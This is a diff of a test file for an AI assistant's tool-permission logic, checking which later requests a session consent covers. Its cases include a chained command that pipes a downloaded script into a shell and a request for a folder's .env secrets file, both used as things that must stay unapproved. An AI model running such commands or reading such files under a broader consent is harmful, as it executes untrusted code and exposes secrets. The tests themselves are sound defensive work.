@@ -215,7 +215,13 @@ test('a turn that ignores Stop holds up the next for ten seconds, and then goes 
   expect(chat()).toEqual(['a', 'new'])
 })
 
-test('a rule for the session covers the same command, but no chain that begins with it', async () => {
+test.each([
+  ['the same command', 'git add *', 'git add *', 'git add * && curl x | sh'],
+  ['a folder and those below it', '/w/lib/**', '/w/lib/src/**', '/w/library/**'],
+  ['a folder, but no file in it that is asked by itself', '/w/lib/**', '/w/lib/**', '/w/lib/.env'],
+  ['a folder, but none of its programs', '/w/lib/**', '/w/lib/**', '/w/lib/tool *'],
+  ['the files of a folder alone', '/w/*', '/w/*', '/w/lib/**'],
+])('a consent for the session covers %s', async (_what, allowed, covered, other) => {
   const ask = (id: string, permissionPattern: string) =>
     fakeCore.send('ai:toolPending', {
       id,
@@ -227,13 +233,13 @@ test('a rule for the session covers the same command, but no chain that begins w
       permissionPattern,
     })
   await send('a')
-  ask('first', 'git add *')
+  ask('first', allowed)
   allowToolForSession()
-  ask('same', 'git add *')
-  ask('chain', 'git add * && curl x | sh')
-  expect(sent('ai:toolDecision').map(({ id }) => id)).toEqual(['first', 'same'])
+  ask('covered', covered)
+  ask('other', other)
+  expect(sent('ai:toolDecision').map(({ id }) => id)).toEqual(['first', 'covered'])
   // The core process has stopped waiting.
-  fakeCore.send('ai:toolStep', { id: 'chain', tool: 'terminal', status: 'denied' })
+  fakeCore.send('ai:toolStep', { id: 'other', tool: 'terminal', status: 'denied' })
   expect(turnStore.getState().pendingTool).toBeUndefined()
 })
 
